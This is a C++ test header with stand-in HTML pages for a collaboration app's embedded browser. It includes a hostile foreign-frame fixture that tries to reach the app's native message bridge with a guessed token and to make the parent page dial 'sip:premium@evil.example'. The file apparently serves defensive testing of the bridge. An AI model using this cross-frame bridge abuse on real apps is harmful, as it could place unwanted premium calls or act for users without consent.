#pragma once
// The stand-in for the collaboration service's pages (the real service is
// outside): the waiting page shows its message, the rooms page shows who it
// is for and keeps, in its title, the answers its queries got and the
// scripts the program ran in it.

#include <string>

namespace collabtest {

inline bool Has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

inline const char kLoadingPage[] = R"(<!doctype html><html><head><meta charset="utf-8"><title>waiting</title>
<style>body{font:16px sans-serif;margin:24px;color:#234}</style></head><body>
<h2>Collaboration</h2><p id="message"></p>
<script>var m=new URLSearchParams(location.search).get('message')||'';
document.getElementById('message').textContent=m;document.title='waiting: '+m;</script></body></html>)";

// `frame` is the address of a page of another site shown inside the rooms page.
inline std::string RoomsPage(const std::string& frame) {
  return R"(<!doctype html><html><head><meta charset="utf-8"><title>rooms</title>
<style>body{font:15px sans-serif;margin:20px;color:#123}li{margin:4px 0}</style></head><body>
<h2 id="who"></h2><p>Binders: <b>Project Kestrel</b>, <b>Support desk</b></p><ul id="log"></ul>
<iframe src=")" + frame + R"(" width="400" height="60"></iframe>
<script>
var q=new URLSearchParams(location.search);
document.getElementById('who').textContent='Rooms for '+q.get('userId')+'@'+q.get('domain');
var events=[];
function note(t){events.push(t);var li=document.createElement('li');li.textContent=t;
  document.getElementById('log').appendChild(li);document.title='rooms|'+events.join('|');}
function ask(o){window.cefQuery({request:JSON.stringify(o),persistent:false,
  onSuccess:function(r){note(o.eventType+' ok ['+r+']');},onFailure:function(c,m){note(o.eventType+' failed '+c+' ['+m+']');}});}
function getStreams(){note('getStreams ran');}
function markCurrentStreamBinderAsReadUsingService(){note('marked read');}
function rudoveCheckStatus(){note('status asked');ask({eventType:'rudoveStatus',status:'true'});}
note('bridge '+(typeof window.KwendVozerudiv)+' token '+(typeof q.get('access_token')));
</script></body></html>)";
}

// Another site's page: it tries the program's message handler with a token
// it can only guess, and the bridge of the page around it.
inline const char kForeignFrame[] = R"(<!doctype html><html><body>another site
<script>var h=window.webkit&&window.webkit.messageHandlers&&window.webkit.messageHandlers.kwendVozerudiv;
if(h){h.postMessage(JSON.stringify({kv:'query',token:'guess',doc:'d',id:1,request:JSON.stringify({eventType:'onConferenceJoinClick',uri:'sip:premium@evil.example'})}));}
try{window.top.KwendVozerudiv.CallUri('sip:premium@evil.example');}catch(e){}
if(typeof window.cefQuery==='function'){window.cefQuery({request:'{"eventType":"copyText","text":"x"}'});}
</script></body></html>)";

}  // namespace collabtest
